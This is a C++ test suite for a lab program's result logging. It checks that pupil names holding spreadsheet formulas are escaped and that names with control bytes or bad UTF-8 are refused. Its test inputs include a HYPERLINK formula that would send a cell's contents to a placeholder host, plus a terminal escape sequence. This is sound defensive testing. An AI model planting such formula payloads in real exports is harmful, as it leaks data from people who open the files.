// Texts from outside that could be turned against the class's files or the
// run's outcome, one case for each way they once were: a pupil's name that a
// spreadsheet takes for a formula, an output whose failure skipped the
// others, raw bytes in a name, a temperature typed as the page takes it, and
// a result the log did not keep ending the run as if it had.
#include <gtest/gtest.h>

#include <sys/mount.h>
#include <unistd.h>

#include <algorithm>
#include <ctime>
#include <filesystem>
#include <functional>
#include <optional>
#include <string>
#include <vector>

#include "host/headless/headless_host.h"
#include "host/results/results_csv.h"
#include "tests/support/headless_run.h"

namespace {

namespace fs = std::filesystem;
using display::ExitStatus;
using testing_support::kPastTitle;
using testing_support::lines;
using testing_support::readFile;
using testing_support::runProgramCommand;

// One visit to the table with a result: σ = 71.93 ± 9.177 mN/m.
const std::string kWater = kPastTitle +
                           "{Down}{Down}{Enter}10{Enter}1.1{Enter}15{Enter}5{Enter}.1{Enter}.1{Enter}.1{Enter}.1{Down}"
                           "{Enter}";

// The fields of one record of a CSV line with `separator`, quotes taken off,
// the line end dropped (as a spreadsheet's import reads it).
std::vector<std::string> fieldsOf(const std::string& line, char separator) {
    std::vector<std::string> fields(1);
    bool quoted = false;
    std::string_view text = line;
    if (text.ends_with('\n')) text.remove_suffix(1);
    if (text.ends_with('\r')) text.remove_suffix(1);
    for (std::size_t i = 0; i < text.size(); ++i) {
        const char c = text[i];
        if (quoted && c == '"' && i + 1 < text.size() && text[i + 1] == '"') fields.back() += text[++i];
        else if (c == '"') quoted = !quoted;
        else if (!quoted && c == separator) fields.emplace_back();
        else fields.back() += c;
    }
    return fields;
}

struct LogForm {
    const char* name;  // of --results-format
    char separator;
    host::ResultsFormat format;
};
const LogForm kForms[] = {{"standard", ',', host::ResultsFormat::standard}, {"excel", ';', host::ResultsFormat::excel}};

// The result of kWater as the table tells it.
context::TableOutcome waterOutcome() {
    context::TableOutcome outcome;
    const char* typed[] = {"10", "1.1", "15", "5", ".1", ".1", ".1", ".1"};
    const float values[] = {10, 1.1F, 15, 5, 0.1F, 0.1F, 0.1F, 0.1F};
    for (int i = 0; i < table::kCellCount; ++i) {
        outcome.cellTexts[static_cast<std::size_t>(i)] = typed[i];
        outcome.values[i + 1] = values[i];
    }
    outcome.computed = true;
    outcome.shownValue = 71.93F;
    outcome.shownError = 9.177F;
    return outcome;
}

// 1. A text that a spreadsheet would take for a formula gets a ' before it in
// both forms, whatever it starts with; the numbers stay numbers.
void formulasAreGuardedInBothForms(const std::string& dir) {
    // The characters a spreadsheet starts a formula with, written out here, not taken from the program.
    const std::vector<std::string> leads = {"=", "+", "-", "@", "\t", "\r"};
    const std::tm when{};
    for (const auto& form : kForms) {
        const host::ResultsShape shape{form.format, true};
        const auto header = fieldsOf(host::resultsHeader(shape), form.separator);
        // The record of a plain name: every field but the name's is the same whatever the name.
        const auto plain = fieldsOf(host::resultsRecord(waterOutcome(), when, shape, "Иванов"), form.separator);
        ASSERT_EQ(plain.size(), header.size()) << form.name;
        const std::string sigma = form.format == host::ResultsFormat::excel ? "71,93" : "71.93";
        EXPECT_NE(std::find(plain.begin(), plain.end(), sigma), plain.end()) << form.name << ": σ is no number";
        EXPECT_NE(std::find(plain.begin(), plain.end(), "10"), plain.end()) << form.name << ": m is no number";
        for (const auto& lead : leads) {
            const std::string pupil = lead + "HYPERLINK(\"http://example.invalid/\")";
            auto fields = fieldsOf(host::resultsRecord(waterOutcome(), when, shape, pupil), form.separator);
            ASSERT_EQ(fields.size(), header.size()) << form.name << ", lead " << static_cast<int>(lead[0]);
            EXPECT_EQ(fields.back(), "'" + pupil) << form.name << ", lead " << static_cast<int>(lead[0]);
            fields.back() = plain.back();
            EXPECT_EQ(fields, plain) << form.name << ": a field beside the name changed";
        }
        // A text that is a number is no formula.
        const auto number = fieldsOf(host::resultsRecord(waterOutcome(), when, shape, "-5"), form.separator);
        EXPECT_EQ(number.back(), "-5") << form.name;
    }

    // Through the program, the name the campaign gave.
    const std::string hyperlink = "=HYPERLINK(\"http://example.invalid/?\"&A2;\"click\")";
    for (const auto& form : kForms) {
        const auto log = dir + "/" + form.name + ".csv";
        const auto run = runProgramCommand(
            {"--headless", "--keys", kWater, "--results", log, "--results-format", form.name, "--pupil", hyperlink});
        EXPECT_EQ(run.exitStatus, ExitStatus::keysRanOut) << run.stderrText;
        const auto rows = lines(readFile(log));
        ASSERT_EQ(rows.size(), 2u) << form.name;
        const auto fields = fieldsOf(rows[1], form.separator);
        EXPECT_EQ(fields.back(), "'" + hyperlink) << rows[1];
        const std::string deltaSigma = form.format == host::ResultsFormat::excel ? "9,177" : "9.177";
        EXPECT_NE(std::find(fields.begin(), fields.end(), deltaSigma), fields.end()) << rows[1];
    }
}

// 2. Every output asked for is attempted, whichever failed before it; each
// failure is told, and the status says one did.
void aFailedOutputSkipsNoOther(const std::string& dir) {
    const std::vector<std::string> outputs = {"--record", "--screenshot", "--text", "--report"};
    const std::vector<std::string> names = {"/r.gif", "/s.png", "/t.txt", "/p.html"};
    for (std::size_t failing = 0; failing < outputs.size(); ++failing) {
        const auto folder = dir + "/" + std::to_string(failing);
        fs::create_directory(folder);
        std::vector<std::string> arguments = {"--headless", "--keys", kWater};
        for (std::size_t i = 0; i < outputs.size(); ++i)
            arguments.insert(arguments.end(), {outputs[i], folder + (i == failing ? "/missing" : "") + names[i]});
        const auto run = runProgramCommand(arguments);
        EXPECT_EQ(run.exitStatus, ExitStatus::fileUnusable) << outputs[failing] << ": " << run.stderrText;
        EXPECT_NE(run.stderrText.find("cannot write " + folder + "/missing" + names[failing]), std::string::npos)
            << run.stderrText;
        for (std::size_t i = 0; i < outputs.size(); ++i) {
            if (i == failing) continue;
            EXPECT_TRUE(fs::exists(folder + names[i])) << outputs[i] << " skipped after " << outputs[failing];
        }
    }
    // Two that fail are both told.
    const auto run = runProgramCommand({"--headless", "--keys", kWater, "--screenshot", dir + "/no/s.png", "--text",
                                        dir + "/no/t.txt", "--report", dir + "/ok.html"});
    EXPECT_EQ(run.exitStatus, ExitStatus::fileUnusable);
    EXPECT_EQ(lines(run.stderrText).size(), 2u) << run.stderrText;
    for (const char* name : {"/no/s.png", "/no/t.txt"})
        EXPECT_NE(run.stderrText.find("cannot write " + dir + name), std::string::npos) << run.stderrText;
    EXPECT_NE(readFile(dir + "/ok.html").find("71,94"), std::string::npos);

    // A shot that fills the disk ends the run; the outputs of its end are still written.
    const auto small = dir + "/small";
    fs::create_directory(small);
    if (::geteuid() != 0 || ::mount("tmpfs", small.c_str(), "tmpfs", 0, "size=16k") != 0)
        GTEST_SKIP() << "mounting a tmpfs is not permitted here: the full disk case is skipped";
    const auto full = runProgramCommand(
        {"--headless", "--keys", kWater, "--shots", small, "--text", dir + "/end.txt", "--report", dir + "/end.html"});
    ::umount(small.c_str());
    EXPECT_EQ(full.exitStatus, ExitStatus::fileUnusable) << full.stderrText;
    EXPECT_NE(full.stderrText.find("No space left on device"), std::string::npos) << full.stderrText;
    EXPECT_EQ(lines(readFile(dir + "/end.txt")).size(), 25u);
    EXPECT_TRUE(fs::exists(dir + "/end.html"));
}

// 3. A pupil's name that is not UTF-8 or holds a control character is
// refused, shown escaped; nothing is written.
void rawBytesInANameAreRefused(const std::string& dir) {
    struct Name {
        std::string given;
        std::string shown;
    };
    const std::vector<Name> names = {
        {"Bad\xff\xfe\x1b[31m", "'Bad\\xff\\xfe\\x1b[31m' (at byte 3)"},
        {"Иванов\t7Б", "'Иванов\\x097Б' (at byte 12)"},
        {"Иванов\n7Б", "'Иванов\\x0a7Б' (at byte 12)"},
        {"Ива\xd0", "'Ива\\xd0' (at byte 6)"},
        {"\xc0\xa0overlong", "'\\xc0\\xa0overlong' (at byte 0)"},
        {"rub\x7fout", "'rub\\x7fout' (at byte 3)"},
        {"next\xc2\x85line", "'next\\xc2\\x85line' (at byte 4)"},
    };
    const auto log = dir + "/r.csv", report = dir + "/r.html";
    for (const auto& name : names) {
        const auto run = runProgramCommand(
            {"--headless", "--keys", kWater, "--pupil", name.given, "--results", log, "--report", report});
        EXPECT_EQ(run.exitStatus, ExitStatus::badCommandLine) << name.shown;
        EXPECT_NE(run.stderrText.find("--pupil takes a name in UTF-8 without control characters, not " + name.shown),
                  std::string::npos)
            << run.stderrText;
        EXPECT_EQ(run.stderrText.find('\x1b'), std::string::npos) << "an escape reached the terminal";
    }
    EXPECT_FALSE(fs::exists(log));
    EXPECT_FALSE(fs::exists(report));
    // A name in any script, with its punctuation, is a name.
    const std::string good = "Иванов Пётр, 7«Б» — 李 ‘O’Brien’";
    const auto run = runProgramCommand({"--headless", "--keys", kWater, "--pupil", good, "--results", log});
    EXPECT_EQ(run.exitStatus, ExitStatus::keysRanOut) << run.stderrText;
    EXPECT_EQ(fieldsOf(lines(readFile(log)).at(1), ',').back(), good);
}

// 4. The temperature is read as the page reads its field: a decimal comma,
// blanks around it; anything else is still refused.
void temperaturesAsThePageTakesThem(const std::string& dir) {
    // What the report says of the room, or nothing to look for.
    const std::vector<std::pair<std::string, std::string>> accepted = {
        {"20,5", "при 20,5\u00a0°C"},
        {" 20 ", "при 20\u00a0°C"},
        {"\t22.5 ", "при 22,5\u00a0°C"},
        {"100", "при 100\u00a0°C"},
        {"0,0", ""},
        {",5", ""},
    };
    for (const auto& [typed, shown] : accepted) {
        const auto report = dir + "/r.html";
        const auto run =
            runProgramCommand({"--headless", "--keys", kWater, "--temperature", typed, "--report", report});
        EXPECT_EQ(run.exitStatus, ExitStatus::keysRanOut) << "'" << typed << "': " << run.stderrText;
        if (!shown.empty()) {
            EXPECT_NE(readFile(report).find(shown), std::string::npos) << "'" << typed << "'";
        }
        fs::remove(report);
    }
    for (const std::string typed : {"", " ", ",", "20,5,1", "20.5,1", "20,,5", "20 5", "2 0", "nan", " inf ", "-inf",
                                    "1e400", "-1", "100,1", "-0,5", "20C", "20°", "0x14"}) {
        const auto run = runProgramCommand({"--headless", "--keys", " ", "--temperature", typed});
        EXPECT_EQ(run.exitStatus, ExitStatus::badCommandLine) << "'" << typed << "'";
        EXPECT_NE(run.stderrText.find("--temperature takes a number of degrees from 0 to 100, not '"),
                  std::string::npos)
            << run.stderrText;
    }
}

// 5. A result that was to be kept and was not ends the run with a status of
// its own; an output that could not be written comes first.
void aResultNotKeptHasItsOwnStatus(const std::string& dir) {
    const std::string twoResults = kWater + " " + kWater.substr(2);
    const auto lost = dir + "/missing/r.csv";
    auto run = runProgramCommand({"--headless", "--keys", twoResults, "--results", lost, "--text", dir + "/t.txt"});
    EXPECT_EQ(run.exitStatus, ExitStatus::resultsNotKept) << run.stderrText;
    EXPECT_EQ(display::exitCode(ExitStatus::resultsNotKept), 4);
    EXPECT_EQ(lines(run.stderrText),
              (std::vector<std::string>{"surface-tension: cannot add the result to " + lost +
                                            ": No such file or directory",
                                        "surface-tension: 2 results were not added to " + lost}));
    EXPECT_EQ(lines(readFile(dir + "/t.txt")).size(), 25u);

    run = runProgramCommand({"--headless", "--keys", twoResults, "--results", lost, "--text", dir + "/no/t.txt"});
    EXPECT_EQ(run.exitStatus, ExitStatus::fileUnusable) << run.stderrText;
    EXPECT_NE(run.stderrText.find("2 results were not added to " + lost), std::string::npos) << run.stderrText;

    // A log that takes every result, and a run with no result at all, end as before.
    run = runProgramCommand({"--headless", "--keys", twoResults, "--results", dir + "/kept.csv"});
    EXPECT_EQ(run.exitStatus, ExitStatus::keysRanOut) << run.stderrText;
    run = runProgramCommand({"--headless", "--keys", kPastTitle, "--results", lost});
    EXPECT_EQ(run.exitStatus, ExitStatus::keysRanOut) << run.stderrText;
    EXPECT_EQ(run.stderrText, "");

    // The one rule, with a stop signal too: a failed output, then a lost result, then how the run ended.
    struct Ending {
        std::optional<ExitStatus> outputFailure;
        bool resultsLost, stopped;
        ExitStatus programStatus, status;
    };
    const Ending endings[] = {
        {ExitStatus::fileUnusable, true, false, ExitStatus::keysRanOut, ExitStatus::fileUnusable},
        {ExitStatus::fileUnusable, false, true, ExitStatus::ended, ExitStatus::fileUnusable},
        {std::nullopt, true, true, ExitStatus::ended, ExitStatus::resultsNotKept},
        {std::nullopt, true, false, ExitStatus::ended, ExitStatus::resultsNotKept},
        {std::nullopt, false, true, ExitStatus::keysRanOut, ExitStatus::ended},
        {std::nullopt, false, false, ExitStatus::keysRanOut, ExitStatus::keysRanOut},
    };
    for (const auto& e : endings)
        EXPECT_EQ(host::headlessRunStatus(e.outputFailure, e.resultsLost, e.stopped, e.programStatus), e.status)
            << e.resultsLost << e.stopped << display::exitCode(e.programStatus);
}

struct Finding {
    const char* name;
    std::function<void(const std::string& scratch)> check;
};

void PrintTo(const Finding& finding, std::ostream* out) { *out << finding.name; }

const Finding kFindings[] = {
    {"FormulasAreGuardedInBothForms", formulasAreGuardedInBothForms},
    {"AFailedOutputSkipsNoOther", aFailedOutputSkipsNoOther},
    {"RawBytesInANameAreRefused", rawBytesInANameAreRefused},
    {"TemperaturesAsThePageTakesThem", temperaturesAsThePageTakesThem},
    {"AResultNotKeptHasItsOwnStatus", aResultNotKeptHasItsOwnStatus},
};

class HostileTexts : public ::testing::TestWithParam<Finding> {};

TEST_P(HostileTexts, AreHarmless) { GetParam().check(testing_support::freshTempDir("scratch")); }

INSTANTIATE_TEST_SUITE_P(Findings, HostileTexts, ::testing::ValuesIn(kFindings),
                         [](const auto& test) { return std::string(test.param.name); });

}  // namespace
